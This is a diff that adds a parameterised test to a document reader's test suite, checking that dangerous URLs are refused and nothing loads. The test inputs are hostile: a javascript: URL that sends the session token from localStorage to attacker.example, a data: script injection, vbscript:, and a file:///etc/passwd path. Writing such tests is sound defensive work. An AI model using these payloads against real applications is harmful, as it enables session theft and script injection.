@@ -81,6 +81,20 @@ describe('what the reader shows', () => {
     await waitFor(() => expect(app.getPathname()).toBe('/learning'));
   });
 
+  test.each([
+    'javascript:fetch("http://attacker.example/"+localStorage.getItem("session_token"))',
+    'data:text/html,<script>alert(1)</script>',
+    'vbscript:msgbox(1)',
+    'blob:http://attacker.example/3b1f.pdf',
+    'file:///etc/passwd.pdf',
+  ])('the refused address %p shows "Material Unavailable", reads no file and loads nothing', async (url) => {
+    keptFiles.set(url, 'bytes');
+    await openReader({ url, content: '<p>Lesson text</p>' });
+    expect(screen.getByText('Material Unavailable')).toBeTruthy();
+    expect(screen.queryByText('Lesson text')).toBeNull();
+    expect(shownWebViews()).toHaveLength(0);
+  });
+
   test('a network PDF opens through the viewer, locked down, behind "Securing View..." until it has loaded', async () => {
     await openReader({ url: 'https://orvel.test/files/Week1.PDF?v=2' });
     const webView = lastWebView();
